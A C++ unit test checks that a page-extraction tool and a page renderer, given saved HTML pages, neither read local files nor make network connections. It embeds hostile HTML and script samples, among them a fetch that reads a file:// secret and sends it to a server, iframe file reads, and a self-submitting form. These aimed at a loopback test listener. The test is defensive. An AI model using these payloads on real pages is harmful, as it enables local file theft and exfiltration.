TEST_F(KestrovaExtract, SavedHtmlPageReadsNoFileAndReachesNoNetwork) {
  const std::string secret = "KESTROVA-PRIVATE-7F3A";
  const fs::path secretFile = write("private.txt", secret + "\n");
  LoopbackListener server;
  const std::string serverAddress = "127.0.0.1:" + std::to_string(server.port());
  const HostilePageCase cases[] = {
      {"XHR reads a file",
       "<script>var x = new XMLHttpRequest(); x.open('GET', '{secret}', false); x.send();"
       "document.body.append(x.responseText);</script>"},
      {"fetch reads a file and sends it",
       "<script>fetch('{secret}').then(r => r.text()).then(t => { document.body.append(t);"
       "fetch('http://{server}/?' + t, {mode: 'no-cors'}); });</script>"},
      {"a frame shows a file", "<iframe src=\"{secret}\" onload=\"document.body.append(this.contentDocument.body.innerText)\"></iframe>"},
      {"WebSocket", "<script>new WebSocket('ws://{server}/');</script>"},
      {"fetch", "<script>fetch('http://{server}/fetch', {mode: 'no-cors'});</script>"},
      {"image", "<img src=\"http://{server}/image.png\">"},
      {"form", "<form id=\"f\" action=\"http://{server}/form\" method=\"post\"><input name=\"a\" value=\"b\"></form>"
               "<script>document.getElementById('f').submit();</script>"},
      {"style sheet and frame", "<link rel=\"stylesheet\" href=\"http://{server}/style.css\">"
                                "<iframe src=\"http://{server}/frame\"></iframe>"},
      {"a script that never ends", "<script>for (;;) {}</script>"},
      {"storage and the microphone",
       "<script>localStorage.setItem('a', 'b'); indexedDB.open('x'); caches.open('c');"
       "navigator.mediaDevices.getUserMedia({audio: true});</script>"},
  };
  // Nothing of the page stays in the home either.
  const fs::path home = dir_ / "home";
  fs::create_directory(home);
  const TemporaryHome temporaryHome(home);
  const std::string members = "<div>群成员秀 通讯录</div><div>张三 12345678</div><div>李四 22345678</div>";
  const std::string secretAddress = "file://" + secretFile.string();
  for (const HostilePageCase& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string body = replaced(replaced(c.body, "{secret}", secretAddress), "{server}", serverAddress);
    const fs::path page =
        write("page.html", "<!DOCTYPE html><html><head><meta charset=\"utf-8\"></head><body>" + members + body +
                               "</body></html>");
    const Outcome extracted = run({"--rows", utf8Of(page)});
    EXPECT_EQ(extracted.status, 0) << extracted.err;
    EXPECT_EQ(extracted.out, L("张三|12345678@qq.com\r\n李四|22345678@qq.com\r\n"));
    EXPECT_EQ(extracted.err, "2 members\n");
    EXPECT_EQ(server.connections(), 0) << "through kestrova-extract";

    const fs::path extract = program_;
    program_ = KESTROVA_RENDER_PAGE_PATH;
    const Outcome rendered = run({utf8Of(page)});
    program_ = extract;
    EXPECT_EQ(rendered.status, 0) << rendered.out;
    const std::u16string text(reinterpret_cast<const char16_t*>(rendered.out.data()), rendered.out.size() / 2);
    EXPECT_NE(text.find(u"张三 12345678"), std::u16string::npos);
    EXPECT_EQ(text.find(u"KESTROVA-PRIVATE"), std::u16string::npos);
    EXPECT_EQ(server.connections(), 0) << "through kestrova-render-page";
  }
  EXPECT_TRUE(fs::is_empty(home));
}
#endif

}  // namespace
